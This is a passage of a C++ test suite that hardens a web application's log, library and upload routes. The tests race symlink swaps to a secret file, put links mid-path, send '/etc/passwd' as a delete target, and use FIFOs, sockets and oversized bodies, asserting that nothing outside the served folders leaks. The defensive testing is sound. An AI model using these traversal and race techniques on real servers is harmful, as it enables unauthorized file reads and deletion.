  EXPECT_EQ(at(listed.body, {"message"}), "\"successfully deleted: [\\\"" + (lib / "pkg").string() + "\\\", \\\"/etc/passwd\\\"]\"")
      << listed.body;
  EXPECT_FALSE(stdfs::exists(lib / "pkg"));
  // The flag is accepted as a number. The reply carries the library's tree after clearing, which
  // has no children left.
  auto all = post("/api/system/libraries/delete", admin_cookie, R"({"all":1})");
  EXPECT_EQ(at(all.body, {"message"}), R"("successfully cleared libraries")");
  EXPECT_EQ(at(all.body, {"data", "children"}), "[]");
  EXPECT_TRUE(stdfs::exists("/etc/passwd"));
}

// The recipe writes its log folder and (until it runs apart from it) the library: names
// there swapped for links to the program's own files, in a loop, while the routes read,
// delete and upload. Nothing outside the folders is read, removed or written.
TEST_F(ModelsApi, HostileFoldersAreNeverFollowed) {
  ASSERT_NE(port, 0);
  namespace hostile = ::common::test::hostile;
  post(users(jo, "/permissions"), admin_cookie,
       R"({"permissions":{"can_delete_recipe_logs":true,"can_modify_libraries":true}})");
  const auto secret = root / "local" / "secret.txt";
  write_file(secret, "secret");
  // A folder outside both served folders, with one known file. The folder swaps below point their
  // links here, so a deleted a.py or a new file in it shows that a link was followed.
  const auto keep = root / "local" / "keep";
  write_file(keep / "a.py", "kept");
  const auto logs = root / "local" / "logs" / std::to_string(jo);
  const auto lib = root / "local" / "lib";
  write_file(logs / "run.log", "plain");
  write_file(lib / "x.py", "plain");
  const auto deadline_in = [](int seconds) { return std::chrono::steady_clock::now() + std::chrono::seconds(seconds); };

  const struct {
    const char* what;
    stdfs::path file;
    std::string target;
  } reads[] = {
      {"the recipe log route", logs / "run.log", users(jo, "/recipe_logs/log?path=" + (logs / "run.log").string())},
      {"the library file route", lib / "x.py", "/api/system/libraries/file?path=" + (lib / "x.py").string()},
  };
  for (const auto& r : reads) {
    // The swapper lives for one round of the loop and is gone before the next route is tried.
    hostile::Swapper swapper(hostile::Swapper::Kind::File, r.file, secret);
    ASSERT_TRUE(swapper.running()) << r.what;
    int plain = 0;
    const auto deadline = deadline_in(6);
    // Ends after 2,000 requests or six seconds, whichever comes first. The status is not asserted,
    // as a request that meets the link is refused and one that meets the file succeeds; what may
    // not happen is the secret in a reply.
    for (int i = 0; i < 2000 && std::chrono::steady_clock::now() < deadline; ++i) {
      auto reply = get(r.target, jo_cookie);
      ASSERT_EQ(reply.body.find("secret"), std::string::npos) << r.what << ", try " << i;
      if (reply.status == 200u) ++plain;
    }
    EXPECT_GT(plain, 0) << r.what << ": the plain file is still served";
  }

  // A folder swapped for a link to <root>/local while entries below it are deleted and
  // uploaded.
  write_file(logs / "sub" / "a.py", "log");
  write_file(lib / "pkg" / "a.py", "lib");
  {
    // These two live in a block of their own, so both have ended before the checks behind it look
    // for the uploaded file.
    hostile::Swapper logs_swapper(hostile::Swapper::Kind::Folder, logs / "sub", keep);
    hostile::Swapper lib_swapper(hostile::Swapper::Kind::Folder, lib / "pkg", keep);
    ASSERT_TRUE(logs_swapper.running() && lib_swapper.running());
    const auto part = "Content-Disposition: form-data; name=\"file\"; filename=\"pkg/evil_up.py\"\r\nContent-Type: text/plain";
    // Puts a.py back into the real folder, wherever the swapper has it, never through
    // the link.
    const auto refill = [](const stdfs::path& folder) {
      // The real folder is at its own name or at the name with .aside, depending on the moment, so
      // both are tried.
      for (const auto& d : {folder, stdfs::path(folder.string() + ".aside")}) {
        // O_NOFOLLOW makes the open fail when the name is a link at this moment. Otherwise the
        // test itself would write into the outside folder and spoil its own check.
        const int dir = ::open(d.c_str(), O_RDONLY | O_DIRECTORY | O_NOFOLLOW | O_CLOEXEC);
        if (dir < 0) continue;
        // Creating the file relative to the open folder keeps it in that folder even if the name
        // is swapped between the two calls.
        const int f = ::openat(dir, "a.py", O_WRONLY | O_CREAT | O_NOFOLLOW | O_CLOEXEC, 0644);
        if (f >= 0) ::close(f);
        ::close(dir);
      }
    };
    // A few thousand tries; the deadline only keeps a stuck server from hanging the run.
    constexpr int kTries = 3000;
    const auto deadline = deadline_in(120);
    int tries = 0, deleted_logs = 0, uploaded = 0;
    for (; tries < kTries && std::chrono::steady_clock::now() < deadline; ++tries) {
      refill(logs / "sub");
      refill(lib / "pkg");
      auto log_delete = post(users(jo, "/recipe_logs/batch"), jo_cookie,
                             R"({"method":"delete","paths":[")" + (logs / "sub" / "a.py").string() + R"("]})");
      if (log_delete.status == 200u) ++deleted_logs;
      // The reply is not counted because this route reports success for a path it did not remove,
      // so its status says nothing.
      post("/api/system/libraries/delete", jo_cookie, R"({"paths":[")" + (lib / "pkg" / "a.py").string() + R"("]})");
      auto upload = post_form("/api/system/libraries/upload", jo_cookie, {{part, "import os\n"}});
      // The text is needed besides the status, since a form whose part was skipped also answers
      // 200, with a count of 0.
      if (upload.status == 200u && upload.body.find("wrote 1 files") != std::string::npos) ++uploaded;
      // Checked after each round, so a failure names the try in which it happened and stops the
      // loop.
      ASSERT_TRUE(stdfs::exists(keep / "a.py")) << "try " << tries << ": a file outside was deleted";
      ASSERT_FALSE(stdfs::exists(keep / "evil_up.py")) << "try " << tries << ": a file outside was written";
    }
    EXPECT_EQ(tries, kTries) << "the deadline came first";
    // Refusing everything would pass the checks above: the real folder is still served.
    EXPECT_GT(deleted_logs, 0) << "no log deletion went through";
    EXPECT_GT(uploaded, 0) << "no upload went through";
  }
  // After the swapping has ended the real folder may be found under either name, so the uploaded
  // file is looked for in both.
  EXPECT_TRUE(stdfs::exists(lib / "pkg" / "evil_up.py") || stdfs::exists(lib / "pkg.aside" / "evil_up.py"))
      << "the uploads wrote into the real folder";
  EXPECT_EQ(read_file(secret), "secret");

  // A chain of 2,200 folders in the library: the tree is still answered, to everyone.
  ASSERT_TRUE(hostile::make_chain(lib / "deep", 2200));
  auto tree = get("/api/system/libraries", kim_cookie);
  EXPECT_EQ(tree.status, 200u) << tree.body.substr(0, 200);
}

// The recipe swaps one of its log files between a plain file and a link to a secret, in
// a loop, while its user downloads the file with another one as a zip: whatever the
// timing, the secret is in no archive, and the plain files still come through.
TEST_F(ModelsApi, ALogSwappedForALinkNeverReachesAZip) {
  ASSERT_NE(port, 0);
  namespace hostile = ::common::test::hostile;
  post(users(jo, "/permissions"), admin_cookie, R"({"permissions":{"can_download_recipe_logs":true}})");
  const auto secret = root / "local" / "secret.txt";
  write_file(secret, "secret");
  const auto logs = root / "local" / "logs" / std::to_string(jo);
  write_file(logs / "run.log", "plain");
  write_file(logs / "other.log", "other");
  const std::string body = R"({"method":"download","paths":[")" + (logs / "run.log").string() + R"(",")" +
                           (logs / "other.log").string() + R"("]})";
  hostile::Swapper swapper(hostile::Swapper::Kind::File, logs / "run.log", secret);
  ASSERT_TRUE(swapper.running());
  constexpr int kTries = 1000;
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(120);
  // leaked_at holds the number of the try that showed the secret, and -1 while there is none. The
  // loop ends at the first such try, so the failure message can name it.
  int tries = 0, zips = 0, leaked_at = -1;
  for (; tries < kTries && leaked_at < 0 && std::chrono::steady_clock::now() < deadline; ++tries) {
    auto r = follow(link_for(users(jo, "/recipe_logs"), jo_cookie, body), jo_cookie);
    // Stored or compressed, the bytes of an entry: read back by python3 only when the
    // raw reply does not show them already.
    if (r.body.find("secret") != std::string::npos) leaked_at = tries;
    // A local file header begins with PK, and so does a zip that has entries. Refusals and replies
    // that broke off before their status are passed over here; they are not failures of this test.
    if (r.status != 200u || !r.body.starts_with("PK")) continue;
    ++zips;
    // Starting python3 for each archive would take most of the run, so it reads back the 1st, the
    // 51st, the 101st and so on. The raw search above covers the rest as long as the entries are
    // stored uncompressed.
    if (zips % 50 == 1 && read_zip(root, r.body).find("secret") != std::string::npos) leaked_at = tries;
  }
  swapper.stop();
  EXPECT_EQ(leaked_at, -1) << "the secret was in the reply of this try";
  // Falls short of the full number also when a leak ended the loop, so the check before this one
  // tells the two reasons apart.
  EXPECT_EQ(tries, kTries) << "the deadline came first";
  EXPECT_GT(zips, 0) << "no zip came through between the swaps";
}

// A link at a folder on the way to the entry (the first name below the folder, or one
// further down) leads to <root>/local: every route answers its refusal for a missing
// entry, and nothing there is read, removed or written.
TEST_F(ModelsApi, LinksOnTheWayToAnEntryAreNeverFollowed) {
  ASSERT_NE(port, 0);
  post(users(jo, "/permissions"), admin_cookie,
       R"({"permissions":{"can_download_recipe_logs":true,"can_delete_recipe_logs":true,"can_modify_libraries":true}})");
  const auto keep = root / "local" / "keep";
  write_file(keep / "a.py", "kept");
  const auto logs = root / "local" / "logs" / std::to_string(jo);
  const auto lib = root / "local" / "lib";
  // Both folders get the same two links to the outside folder: first directly below, and mid one
  // level further down behind a real folder. A route that checks just the first or just the last
  // name of a path would fail one of them.
  for (const auto& folder : {logs, lib}) {
    stdfs::create_directories(folder / "sub");
    stdfs::create_directory_symlink(keep, folder / "first");
    stdfs::create_directory_symlink(keep, folder / "sub" / "mid");
  }
  const auto upload_part = [](const std::string& name) {
    return std::vector<std::pair<std::string, std::string>>{
        {"Content-Disposition: form-data; name=\"file\"; filename=\"" + name + "\"\r\nContent-Type: text/plain",
         "import os\n"}};
  };
  struct Case {
    std::string what;
    // Kept as a function so that the request goes out when the case is checked. The state of the
    // outside folder is then looked at after each single request.
    std::function<HttpReply()> ask;
    unsigned status;
    std::string says;  // a text of the route's existing answer
  };
  std::vector<Case> cases;
  // a.py exists in the outside folder, so following the link would find a file to read, delete or
  // pack. A missing file could not be told from a refusal.
  for (const std::string way : {"first/a.py", "sub/mid/a.py"}) {
    const std::string log = (logs / way).string(), in_lib = (lib / way).string();
    // The strings are copied into the function because they belong to this round of the loop and
    // are gone when the cases run.
    cases.push_back({"log read " + way, [=, this] { return get(users(jo, "/recipe_logs/log?path=" + log), jo_cookie); },
                     500u, "no such recipe log file"});
    cases.push_back({"log delete " + way,
                     [=, this] {
                       return post(users(jo, "/recipe_logs/batch"), jo_cookie,
                                   R"({"method":"delete","paths":[")" + log + R"("]})");
                     },
                     400u, "no such recipe log file"});
    cases.push_back({"log download " + way,
                     [=, this] {
                       return follow(link_for(users(jo, "/recipe_logs"), jo_cookie,
                                              R"({"method":"download","paths":[")" + log + R"("]})"),
                                     jo_cookie);
                     },
                     500u, "error downloading RecipeLogs"});
    cases.push_back({"library read " + way,
                     [=, this] { return get("/api/system/libraries/file?path=" + in_lib, jo_cookie); }, 500u,
                     "no such library file"});
    // Deletion answers 200 with its usual text whether or not something was removed, so the proof
    // for this case is the check of the outside file further down.
    cases.push_back({"library delete " + way,
                     [=, this] {
                       return post("/api/system/libraries/delete", jo_cookie, R"({"paths":[")" + in_lib + R"("]})");
                     },
                     200u, "successfully deleted"});
    // Cuts the four characters of a.py and puts another name there: first/a.py gives
    // first/evil.py. A new name is used so that an upload through the link would show as a new
    // file.
    const std::string up = way.substr(0, way.size() - 4) + "evil.py";
    cases.push_back({"library upload " + up,
                     [=, this] { return post_form("/api/system/libraries/upload", jo_cookie, upload_part(up)); }, 200u,
                     "wrote 0 files"});
  }
  for (const auto& c : cases) {
    const auto r = c.ask();
    EXPECT_EQ(r.status, c.status) << c.what << ": " << r.body;
    EXPECT_NE(r.body.find(c.says), std::string::npos) << c.what << ": " << r.body;
    EXPECT_EQ(r.body.find("kept"), std::string::npos) << c.what << ": a file outside was read";
    EXPECT_EQ(read_file(keep / "a.py"), "kept") << c.what << ": a file outside was removed";
    EXPECT_FALSE(stdfs::exists(keep / "evil.py")) << c.what << ": a file outside was written";
    // The links themselves must still be there; removing one would change the later cases and
    // would be a deletion of something not asked for.
    EXPECT_TRUE(stdfs::is_symlink(logs / "sub" / "mid") && stdfs::is_symlink(lib / "sub" / "mid")) << c.what;
  }
}

// Sockets and device nodes (the latter only when this runs as root) in place of a log
// file and a library file: answered at once with the route's refusal for a missing
// file, and the workers stay free.
TEST_F(ModelsApi, SocketsAndDevicesInPlaceOfFilesAreNoFile) {
  ASSERT_NE(port, 0);
  namespace hostile = ::common::test::hostile;
  // Short folders: a socket's path must fit sockaddr_un.
  const auto logs = root / "local" / "logs" / std::to_string(jo);
  const auto lib = root / "local" / "lib";
  std::vector<hostile::Special> kinds = {hostile::Special::Socket};
  // Making a device node needs root, so without it the socket is the one kind tried. The expected
  // number of checks at the end follows from the list.
  if (::geteuid() == 0) kinds.push_back(hostile::Special::Device);
  int checked = 0;
  for (const auto kind : kinds) {
    // Ends in .py for both places, as the library serves such names and the log route does not
    // mind the ending.
    const std::string name = std::string(kind == hostile::Special::Socket ? "s" : "d") + ".py";
    struct {
      stdfs::path file;
      std::string target;
      std::string says;
    } places[] = {
        {logs / name, users(jo, "/recipe_logs/log?path=" + (logs / name).string()), "no such recipe log file"},
        {lib / name, "/api/system/libraries/file?path=" + (lib / name).string(), "no such library file"},
    };
    for (const auto& p : places) {
      std::string why;
      // A file that could not be made is reported and its place skipped. The count at the end then
      // falls short, so the test cannot pass with nothing tried.
      if (!hostile::make_special(kind, p.file, why)) {
        ADD_FAILURE() << why;
        continue;
      }
      std::vector<std::thread> askers;
      // Atomic because eight threads add to it. The gtest checks wait until they are joined.
      std::atomic<int> refused{0};
      for (int i = 0; i < 8; ++i)
        askers.emplace_back([&] {
          auto r = get(p.target, jo_cookie);
          if (r.status == 500u && r.body.find(p.says) != std::string::npos) ++refused;
        });
      const auto start = std::chrono::steady_clock::now();
      auto in = login("admin", kAdminPassword);
      const auto took = std::chrono::steady_clock::now() - start;
      // Comes before the checks: a thread that is still joinable when it is destroyed ends the
      // whole program.
      for (auto& t : askers) t.join();
      EXPECT_EQ(code_of(in), 0) << hostile::special_name(kind) << " at " << p.file << ": " << in.body;
      // The login needs a worker as well. If the eight requests were holding them, it would take
      // until one was released.
      EXPECT_LT(took, std::chrono::seconds(3)) << hostile::special_name(kind) << ": the login waited for a worker";
      EXPECT_EQ(refused.load(), 8) << hostile::special_name(kind) << " at " << p.file;
      ++checked;
    }
  }
  // Two places for each kind: 2 without root, 4 with it.
  EXPECT_EQ(checked, static_cast<int>(kinds.size()) * 2);
}

// FIFOs in place of a recipe's log files: the requests that meet them answer at once,
// and the workers stay free for everyone else.
TEST_F(ModelsApi, SpecialFilesInALogFolderHoldNoWorker) {
  ASSERT_NE(port, 0);
  namespace hostile = ::common::test::hostile;
  const auto logs = root / "local" / "logs" / std::to_string(jo);
  const auto lib = root / "local" / "lib";
  std::vector<stdfs::path> fifos;
  for (const auto& f : {logs / "run.log", lib / "x.py"}) {
    std::string why;
    ASSERT_TRUE(hostile::make_special(hostile::Special::Fifo, f, why)) << why;
    fifos.push_back(f);
  }
  std::vector<std::thread> askers;
  std::atomic<int> answered{0};
  // Even numbers ask for the log and odd ones for the library file, so each FIFO gets four
  // requests.
  for (int i = 0; i < 8; ++i)
    askers.emplace_back([&, i] {
      const auto target = i % 2 == 0 ? users(jo, "/recipe_logs/log?path=" + (logs / "run.log").string())
                                     : "/api/system/libraries/file?path=" + (lib / "x.py").string();
      // Status 0 stands for no reply. Any answer counts here, since this test is about answering
      // at all and not about what is said.
      if (get(target, jo_cookie).status != 0u) ++answered;
    });
  const auto start = std::chrono::steady_clock::now();
  auto in = login("admin", kAdminPassword);
  const auto took = std::chrono::steady_clock::now() - start;
  // On a server whose workers are stuck, a writer for each FIFO lets them go.
  for (const auto& f : fifos) {
    // With O_NONBLOCK this open fails at once when no one is reading, which is the good case. If a
    // worker is stuck in its own open, this one succeeds, and closing it gives the worker an end
    // of file. It has to come before the joins, or a stuck server would hang the test.
    const int fd = ::open(f.c_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);
    if (fd >= 0) ::close(fd);
  }
  for (auto& t : askers) t.join();
  EXPECT_EQ(code_of(in), 0) << in.body;
  EXPECT_LT(took, std::chrono::seconds(3)) << "the administrator's login waited for a worker";
  EXPECT_EQ(answered.load(), 8);
}

// Two uploads of one library file at once, by two accounts (an account holds one upload
// worker at a time): the file ends as one of them, whole, and both report what they wrote.
TEST_F(ModelsApi, SameNameLibraryUploadsLeaveOneWhole) {
  ASSERT_NE(port, 0);
  for (auto id : {admin, jo})
    ASSERT_EQ(code_of(post(users(id, "/permissions"), admin_cookie, R"({"permissions":{"can_modify_libraries":true}})")), 0);
  const auto part = "Content-Disposition: form-data; name=\"file\"; filename=\"same.py\"\r\nContent-Type: text/plain";
  const auto lib = root / "local" / "lib";
  // A folder takes this name before blk.py is uploaded further down. That upload must still be
  // written, so it may not depend on this one name being free for its own use.
  stdfs::create_directories(lib / ".blk.py.part");
  for (int round = 0; round < 3; ++round) {
    // Each upload is made of one letter, so a file put together from both would equal neither.
    // Which of the two wins is left open.
    const std::string a(400'000, 'a'), b(400'000, 'b');
    // The threads write into these, so they are read after both joins and not before.
    HttpReply ra, rb;
    std::thread ta([&] { ra = post_form("/api/system/libraries/upload", admin_cookie, {{part, a}}); });
    std::thread tb([&] { rb = post_form("/api/system/libraries/upload", jo_cookie, {{part, b}}); });
    ta.join();
    tb.join();
    EXPECT_EQ(at(ra.body, {"message"}), R"("successfully uploaded library: wrote 1 files")") << round;
    EXPECT_EQ(at(rb.body, {"message"}), R"("successfully uploaded library: wrote 1 files")") << round;
    const auto content = read_file(lib / "same.py");
    EXPECT_TRUE(content == a || content == b) << "round " << round << ": " << content.size() << " bytes, mixed";
  }
  const auto blk = "Content-Disposition: form-data; name=\"file\"; filename=\"blk.py\"\r\nContent-Type: text/plain";
  auto up = post_form("/api/system/libraries/upload", admin_cookie, {{blk, "b = 1\n"}});
  EXPECT_EQ(at(up.body, {"message"}), R"("successfully uploaded library: wrote 1 files")") << up.body;
  EXPECT_EQ(read_file(lib / "blk.py"), "b = 1\n");
  auto tree = get("/api/system/libraries", admin_cookie);
  // Looks for an opening quote, a dot and the file's name, the start of a name in the tree's JSON
  // that belongs to an upload still being written or left behind.
  EXPECT_EQ(tree.body.find("\".same.py."), std::string::npos) << "no upload's own file is listed: " << tree.body;
}

// The JSON routes of a signed-in account take the bodies their models need: up to
// 8,000,000 bytes, refused beyond with the error object.
TEST_F(ModelsApi, JsonBodiesFitTheModels) {
  ASSERT_NE(port, 0);
  post(users(jo, "/permissions"), admin_cookie, R"({"permissions":{"can_modify_recipes":true}})");
  std::string ids;
  // Gives about 109,000 characters. The download limit of 10,000 entries does not hold for a
  // deletion. No setup has been saved when this case runs, so no id matches, and that is a success
  // too.
  for (int i = 1; i <= 20'000; ++i) ids += (i > 1 ? "," : "") + std::to_string(i);
  // Used twice: as an uploaded file and, from its "setup" member onward, as the tail of a save
  // request. The second form is the same document behind different leading members.
  const std::string model_file =
      R"({"id":1,"setup":{"rows":")" + std::string(3'000'000, 'r') + R"("},"sandbox_data":null})";
  const std::string disposition = R"(Content-Disposition: form-data; name="file"; filename="big.json")";
  const struct {
    const char* name;
    std::string path;
    std::string body;
    const char* message;
  } cases[] = {
      {"a batch delete of 20,000 ids", users(jo, "/setups/batch"), R"({"method":"delete","ids":[)" + ids + "]}",
       "\"successfully deleted user setups\""},
      {"a recipe with 1 MB of code", users(jo, "/recipes/save"),
       R"({"force":0,"name":"big","code":")" + std::string(1'000'000, '#') + "\"}",
       "\"successfully saved user Recipe: big\""},
      {"a 70 kB setup", users(jo, "/setups/save"),
       R"({"force":0,"name":"s70","setup":{"x":")" + std::string(70'000, 'x') + "\"}}",
       "\"successfully saved user Setup: s70\""},
      {"the 3 MB model of an uploaded file", users(jo, "/setups/save"),
       R"({"force":0,"name":"again",)" + model_file.substr(model_file.find("\"setup\"")),
       "\"successfully saved user Setup: again\""},
  };
  for (const auto& c : cases) {
    auto r = post(c.path, jo_cookie, c.body);
    EXPECT_EQ(r.status, 200u) << c.name;
    EXPECT_EQ(at(r.body, {"message"}), c.message) << c.name << ": " << r.body.substr(0, 200);
  }
  auto uploaded = post_form(users(jo, "/setups/upload"), jo_cookie, {{disposition, model_file}});
  EXPECT_EQ(at(uploaded.body, {"message"}), R"("successfully uploaded setup 'big' to user files")") << "3 MB file";
  EXPECT_EQ(scalar("SELECT length(code) FROM recipe WHERE name = 'big'"), 1'000'000);
  // Both ways must store the same document. Comparing the lengths inside SQLite avoids fetching 3
  // MB twice.
  EXPECT_EQ(scalar("SELECT length(setup) FROM setup WHERE name = 'again'"), scalar("SELECT length(setup) FROM setup WHERE name = 'big'"));

  // The string alone has 8,000,000 characters, so the members around it take the body over the
  // limit. The count afterwards shows that nothing was stored.
  auto over = post(users(jo, "/setups/save"), jo_cookie, R"({"force":0,"name":"o","setup":")" + std::string(8'000'000, 'o') + "\"}");
  EXPECT_EQ(over.status, 413u);
  EXPECT_EQ(over.body, R"j({"message":"Http(\"request body over 8000000 bytes\")","status":"error"})j");
  EXPECT_EQ(scalar("SELECT count(*) FROM setup WHERE name = 'o'"), 0);
}

// Upload forms follow the multipart limits: a file part of 8,388,608 bytes is taken and
// written as it comes; one byte more, or a form over 52,428,800 bytes, is refused and
// leaves nothing behind (not even part of a library file).
TEST_F(ModelsApi, UploadsFollowThePartLimits) {
  ASSERT_NE(port, 0);
  post(users(admin, "/permissions"), admin_cookie, R"({"permissions":{"can_modify_libraries":true}})");
  const auto part = [](const std::string& name) {
    return "Content-Disposition: form-data; name=\"file\"; filename=\"" + name + "\"\r\nContent-Type: text/plain";
  };
  const auto lib = root / "local" / "lib";
  const std::string full(web_limit::kFilePartLimit, 'p');
  // The second part shows that a part at the limit does not use up the room of the next one.
  auto up = post_form("/api/system/libraries/upload", admin_cookie, {{part("full.py"), full}, {part("small.py"), "s = 1\n"}});
  EXPECT_EQ(at(up.body, {"message"}), R"("successfully uploaded library: wrote 2 files")") << up.body;
  EXPECT_EQ(stdfs::file_size(lib / "full.py"), web_limit::kFilePartLimit);

  // The parts are handled in order, so first.py is already in place when the second one exceeds
  // the limit by one byte. The form fails as a whole without taking the finished file back.
  auto over = post_form("/api/system/libraries/upload", admin_cookie,
                        {{part("first.py"), "f = 1\n"}, {part("over.py"), full + "!"}});
  EXPECT_EQ(over.status, 400u);
  EXPECT_EQ(over.body, R"j({"message":"FormData(\"file size limit exceeded\")","status":"error"})j");
  EXPECT_TRUE(stdfs::exists(lib / "first.py")) << "a part before the failure stays";
  EXPECT_FALSE(stdfs::exists(lib / "over.py"));
  EXPECT_FALSE(stdfs::exists(lib / ".over.py.part")) << "no partial file";

  // Just the head is sent, with a declared length of one byte too many. The 413 must come from
  // that number, as there is no body to count.
  auto huge = send_raw(port, "POST /api/system/libraries/upload HTTP/1.1\r\nHost: 127.0.0.1\r\n" + admin_cookie +
                                 "\r\nContent-Type: multipart/form-data; boundary=b\r\nContent-Length: 52428801\r\n\r\n");
  EXPECT_EQ(huge.status, 413u);
  EXPECT_EQ(huge.body, R"j({"message":"Http(\"request body over 52428800 bytes\")","status":"error"})j");

  // A model file is read whole, up to the file part limit.
  const std::string disposition = R"(Content-Disposition: form-data; name="file"; filename="m.json")";
  std::string model = R"({"id":1,"description":")";
  // Pads the description so that the file has exactly the limit's size: what is there, plus the
  // limit less that and less 2, plus the closing quote and brace.
  model += std::string(web_limit::kFilePartLimit - model.size() - 2, 'd') + "\"}";
  EXPECT_EQ(at(post_form(users(jo, "/setups/upload"), jo_cookie, {{disposition, model}}).body, {"message"}),
            R"("successfully uploaded setup 'm' to user files")");
  // A space after the closing brace leaves the JSON valid, so the size is the one reason for the
  // refusal.
  auto big = post_form(users(jo, "/setups/upload"), jo_cookie, {{disposition, model + " "}});
  EXPECT_EQ(big.status, 400u);
  EXPECT_EQ(big.body, R"j({"message":"FormData(\"file size limit exceeded\")","status":"error"})j");
}

// A library upload that declares a form and brings no body at all, handed to the route
// table in process (the server would give an upload route its body reader): the form
// breaks off at once, 400 with the reader's error, and nothing is written.
TEST_F(ModelsApi, AnUploadWithoutABodyInProcess) {
  namespace http = kt_app_lib::server::http;
  // Granted through the running server, which works because both use the same database file.
  // Without it the access rule would answer first and the form would not be reached.
  ASSERT_EQ(code_of(post(users(admin, "/permissions"), admin_cookie, R"({"permissions":{"can_modify_libraries":true}})")), 0);
  http::RouteConfig table;
  app::api::configure(table);
  // Goes through the table to get the handler and the path's parameters as the server would,
  // instead of naming the handler here.
  const auto match = table.match(http::Method::Post, "/api/system/libraries/upload");
  ASSERT_EQ(match.kind, http::Match::Kind::Found);
  http::Request request;
  request.method = http::Method::Post;
  request.target = request.path = "/api/system/libraries/upload";
  request.headers = {{"Content-Type", "multipart/form-data;boundary=s"}};
  ASSERT_EQ(request.body.data(), nullptr) << "the case at hand: no body, not even an empty buffer";
  const kt_app_lib::web::auth::User user{admin, "admin", true, false};
  // Puts the administrator into the session under uid, in place of a login.
  http::Session session(kt_app_lib::server::cookie::SessionState{{"uid", user.to_json()}});
  kt_app_lib::web::request::AppData data;
  // A pool of its own with one connection, opened on the fixture's database, where the permission
  // was stored.
  data.pool = std::make_shared<kt_app_lib::db::ConnectionPool>(db_path, 1);
  http::Context ctx{request, match.params, session, data, state, &table};
  const auto reply = match.route->handler(ctx);
  // The handler returns the failure as an error value and not as a reply. The body is printed if
  // it succeeds against expectation.
  ASSERT_FALSE(reply) << reply->body;
  const auto answer = kt_app_lib::error::error_response(reply.error());
  EXPECT_EQ(answer.status, 400u);
  EXPECT_EQ(answer.body, R"j({"message":"FormData(\"Multipart stream is incomplete\")","status":"error"})j");
  // Either state shows that no file was written: the library folder was not made at all, or it was
  // made and is empty.
  EXPECT_TRUE(!stdfs::exists(root / "local" / "lib") || stdfs::is_empty(root / "local" / "lib"));
}

}  // namespace
}  // namespace app::test
